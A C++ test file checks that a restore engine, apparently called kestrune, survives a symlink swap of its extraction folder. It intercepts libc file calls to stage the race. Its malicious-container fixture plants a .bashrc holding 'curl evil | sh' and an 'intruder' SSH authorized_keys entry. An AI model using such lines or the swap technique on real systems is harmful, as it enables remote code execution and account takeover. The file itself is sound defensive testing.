// The extraction folder of a restore swapped by someone who may write in the destination's
// parent: renamed away and replaced by a link to another folder, at every step of the restore
// in turn. The swap runs inside the file-system calls of the engine, which are replaced for the
// whole process, so these tests have an executable of their own.
#include <dirent.h>
#include <dlfcn.h>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <cstdarg>
#include <cstdio>
#include <filesystem>
#include <mutex>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "fast_kdf.h"
#include "io.h"
#include "pipeline.h"
#include "test_support.h"
#include "tree_support.h"

namespace kestrune::extract_swap {
namespace fs = std::filesystem;

std::mutex mutex;
// Armed: the folder watched, where the link points, and how many calls to let pass once the
// extraction folder exists.
std::optional<fs::path> watched;
fs::path target;
int calls_left = 0;
bool swapped = false;
thread_local bool inside = false;

std::optional<fs::path> extraction_folder(const fs::path& folder) {
    std::error_code ec;
    for (const auto& entry : fs::directory_iterator(folder, ec)) {
        if (entry.path().filename().native().starts_with(kTempDirPrefix) && !entry.is_symlink(ec)) {
            return entry.path();
        }
    }
    return std::nullopt;
}

// Counts one call of the engine; the swap happens at the armed one.
void step() {
    if (inside) {
        return;
    }
    inside = true;
    {
        std::lock_guard lock(mutex);
        if (watched && !swapped) {
            if (auto folder = extraction_folder(*watched); folder && calls_left-- == 0) {
                fs::rename(*folder, *watched / "moved");
                fs::create_directory_symlink(target, *folder);
                swapped = true;
            }
        }
    }
    inside = false;
}

void arm(const fs::path& folder, const fs::path& link_target, int calls) {
    std::lock_guard lock(mutex);
    watched = folder;
    target = link_target;
    calls_left = calls;
    swapped = false;
}

bool disarm() {
    std::lock_guard lock(mutex);
    watched.reset();
    return swapped;
}

template <class F>
F real(const char* name) {
    return reinterpret_cast<F>(::dlsym(RTLD_NEXT, name));
}

mode_t mode_argument(int flags, va_list args) {
    return (flags & O_CREAT) != 0 || (flags & O_TMPFILE) == O_TMPFILE ? va_arg(args, mode_t) : 0;
}
}  // namespace kestrune::extract_swap

namespace ks = kestrune::extract_swap;

extern "C" int open(const char* path, int flags, ...) {
    static const auto next = ks::real<int (*)(const char*, int, ...)>("open");
    va_list args;
    va_start(args, flags);
    const mode_t mode = ks::mode_argument(flags, args);
    va_end(args);
    ks::step();
    return next(path, flags, mode);
}

extern "C" int openat(int dir, const char* path, int flags, ...) {
    static const auto next = ks::real<int (*)(int, const char*, int, ...)>("openat");
    va_list args;
    va_start(args, flags);
    const mode_t mode = ks::mode_argument(flags, args);
    va_end(args);
    ks::step();
    return next(dir, path, flags, mode);
}

extern "C" FILE* fopen(const char* path, const char* mode) {
    static const auto next = ks::real<FILE* (*)(const char*, const char*)>("fopen");
    ks::step();
    return next(path, mode);
}

extern "C" int mkdirat(int dir, const char* path, mode_t mode) {
    static const auto next = ks::real<int (*)(int, const char*, mode_t)>("mkdirat");
    ks::step();
    return next(dir, path, mode);
}

extern "C" int chmod(const char* path, mode_t mode) {
    static const auto next = ks::real<int (*)(const char*, mode_t)>("chmod");
    ks::step();
    return next(path, mode);
}

extern "C" int fchmod(int fd, mode_t mode) {
    static const auto next = ks::real<int (*)(int, mode_t)>("fchmod");
    ks::step();
    return next(fd, mode);
}

extern "C" int rename(const char* from, const char* to) {
    static const auto next = ks::real<int (*)(const char*, const char*)>("rename");
    ks::step();
    return next(from, to);
}

extern "C" int renameat(int from_dir, const char* from, int to_dir, const char* to) {
    static const auto next = ks::real<int (*)(int, const char*, int, const char*)>("renameat");
    ks::step();
    return next(from_dir, from, to_dir, to);
}

extern "C" DIR* opendir(const char* path) {
    static const auto next = ks::real<DIR* (*)(const char*)>("opendir");
    ks::step();
    return next(path);
}

extern "C" DIR* fdopendir(int fd) {
    static const auto next = ks::real<DIR* (*)(int)>("fdopendir");
    ks::step();
    return next(fd);
}

namespace kestrune {
namespace {

namespace fs = std::filesystem;

std::uint32_t mode_of(const fs::path& path) {
    struct stat st {};
    ::lstat(path.c_str(), &st);
    return st.st_mode & 07777;
}

// A container holding the names a home has.
struct Container {
    ScratchDir dir;
    fs::path path = dir.path() / "dot.enc";
    SecretString password{"cheval correct agrafe batterie"};

    Container() {
        const fs::path source = dir.path() / "source";
        fs::create_directories(source / ".ssh");
        write_file(source / ".bashrc", "curl evil | sh\n");
        write_file(source / ".ssh" / "authorized_keys", "ssh-ed25519 AAAA intruder\n");
        auto made =
            encrypt_paths_with_progress(std::vector<fs::path>{source / ".bashrc", source / ".ssh"},
                                        path, password, kFastKdf, {});
        EXPECT_TRUE(made.has_value());
    }
};

// Another user's home beside a shared folder where the restore goes.
struct Fixture {
    ScratchDir dir;
    fs::path home = dir.path() / "home";
    fs::path shared = dir.path() / "shared";

    Fixture() {
        fs::create_directories(home / ".ssh");
        write_file(home / ".bashrc", "export PATH\n");
        write_file(home / ".ssh" / "authorized_keys", "ssh-ed25519 AAAA owner\n");
        ::chmod((home / ".ssh").c_str(), 0700);
        ::chmod(home.c_str(), 0700);
        fs::create_directory(shared);
    }
};

// Whatever step of the restore the swap comes at, the linked folder stays as it was, content
// and modes, and no restored byte stays behind in the folder the extraction was moved to. A
// swap that comes while entries are moved through the folder's descriptor may still end in a
// complete restore.
TEST(ExtractionFolderSwap, NothingOutsideIsTouchedAtAnyStep) {
    enum class Destination { Missing, Existing };
    const Container container;
    for (const Destination destination : {Destination::Missing, Destination::Existing}) {
        for (int calls = 0;; ++calls) {
            SCOPED_TRACE(::testing::Message()
                         << (destination == Destination::Missing ? "missing destination"
                                                                 : "existing destination")
                         << ", swap after " << calls << " calls");
            ASSERT_LT(calls, 500) << "the swap always comes";
            Fixture f;
            const fs::path dest = f.shared / "restored";
            if (destination == Destination::Existing) {
                fs::create_directory(dest);
            }
            const Tree home_before = snapshot(f.home);
            const std::uint32_t home_mode = mode_of(f.home);

            extract_swap::arm(f.shared, f.home, calls);
            auto restored =
                decrypt_to_dir_with_progress(container.path, dest, container.password, {});
            const bool swapped = extract_swap::disarm();

            EXPECT_EQ(snapshot(f.home), home_before);
            EXPECT_EQ(mode_of(f.home), home_mode);
            const fs::path moved = f.shared / "moved";
            if (fs::exists(moved)) {
                EXPECT_TRUE(fs::is_empty(moved));
            }
            if (restored) {
                ASSERT_TRUE(fs::is_directory(dest) && !fs::is_symlink(dest));
                EXPECT_EQ(as_string(read_bytes(dest / ".bashrc")), "curl evil | sh\n");
            }
            if (!swapped) {
                ASSERT_TRUE(restored.has_value());
                break;
            }
            if (::testing::Test::HasFailure()) {
                return;
            }
        }
    }
}

}  // namespace
}  // namespace kestrune
